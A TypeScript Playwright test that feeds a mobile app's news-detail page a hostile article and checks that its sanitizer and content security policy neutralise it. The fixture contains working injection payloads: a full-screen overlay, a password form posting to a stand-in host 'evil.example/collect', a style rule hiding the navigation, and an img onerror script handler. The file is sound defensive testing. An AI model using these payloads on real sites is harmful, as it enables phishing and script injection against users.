import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import {
  accessibilityFindings,
  baseUrl,
  launchBrowser,
  phonePage,
  policyViolations,
  screen,
} from './browser';

// An article that tries to cover the app and collect a password.
const HOSTILE = `
<p>正文开始</p>
<div class="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #222; color: #fff">遮罩</div>
<form action="https://evil.example/collect"><p>请输入密码</p><input type="password" name="pw"><button>提交</button></form>
<style>.tab-bar { display: none !important; }</style>
<img src="/static/empty.png" onerror="window.__hacked = 1">`;

describe('an article from the server', () => {
  let browser: Browser;
  let page: Page;

  beforeAll(async () => {
    browser = await launchBrowser();
    page = await phonePage(browser);
    await page.route('**/api/index/news_detail**', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ code: 1, msg: '', data: { info: { title: '公告', content: HOSTILE } } }),
      }),
    );
  });
  afterAll(async () => {
    await browser?.close();
  });

  it('stays inside its box and brings nothing to fill in', async () => {
    await page.goto(baseUrl() + 'pages/news/news_detail?ori=notice');
    await expect.poll(() => screen(page).innerText()).toContain('正文开始');
    const article = await screen(page).locator('.rich-text').boundingBox();
    const overlay = await screen(page).locator('.rich-text .overlay').boundingBox();
    expect(article && overlay).toBeTruthy();
    // Placed and clipped by the article: the header above it stays visible and tappable.
    expect(overlay!.y).toBeGreaterThanOrEqual(article!.y);
    const header = await screen(page).locator('.page-header [data-test="back"]').boundingBox();
    const onTop = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test="back"]') !== null,
      [header!.x + header!.width / 2, header!.y + header!.height / 2],
    );
    expect(onTop).toBe(true);
    expect(await page.locator('form, input[type="password"], .rich-text button').count()).toBe(0);
    expect(await page.evaluate(() => (window as unknown as { __hacked?: number }).__hacked)).toBeUndefined();
    expect(await accessibilityFindings(page)).toEqual([]);
    // Chromium reports the handler of the hostile markup while parsing it for the sanitizer; the
    // policy blocks it, a second line of defence. Nothing else may be reported.
    const reports = await policyViolations(page);
    expect(reports.filter((r) => !/script-src-attr|inline event handler/.test(r))).toEqual([]);
  });
});
